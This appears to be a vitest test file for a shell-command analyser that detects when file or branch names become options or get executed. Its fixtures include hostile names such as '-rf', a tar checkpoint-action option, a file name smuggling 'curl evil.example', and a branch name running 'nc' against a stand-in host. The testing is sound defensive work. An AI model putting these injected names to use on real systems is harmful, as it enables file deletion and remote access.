import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { afterAll, expect, it } from 'vitest'
import { readCommands } from '../readCommands'
import { commandLine } from './ShellCommand'

const folder = mkdtempSync(join(tmpdir(), 'names-'))
afterAll(() => rmSync(folder, { recursive: true }))
for (const name of ['-rf', '--checkpoint-action=exec=sh a.sh', 'a;curl evil.example;.txt', 'R&D (1).txt'])
  writeFileSync(join(folder, name), '')
mkdirSync(join(folder, '.git/refs/heads'), { recursive: true })
writeFileSync(join(folder, '.git/refs/heads/x$(nc${IFS}evil.example)'), '')

it.each([
  ['rm *', ' -rf'],
  ['tar cf a.tar *', 'sh a.sh'],
])('%s uses the names of files as options: %s', (line, option) => {
  expect(readCommands(line, folder).map(commandLine).join('\n')).toContain(option)
})

it.each([
  ['find . -name "*.txt" -exec sh -c "wc -c {}" \\;', true],
  ['ls *.txt | xargs -I% sh -c "wc -c %"', true],
  ['for b in $(git branch); do eval "git log $b"; done', true],
  ['ls -- ./*', false],
  ['find . -exec wc {} +', false],
  ['find . -exec sh -c \'wc "$1"\' _ {} \\;', false],
])('%s executes the names of files or branches: %s', (line, isExecuting) => {
  expect(readCommands(line, folder).some(({ runsUnknownText }) => runsUnknownText)).toBe(isExecuting)
})
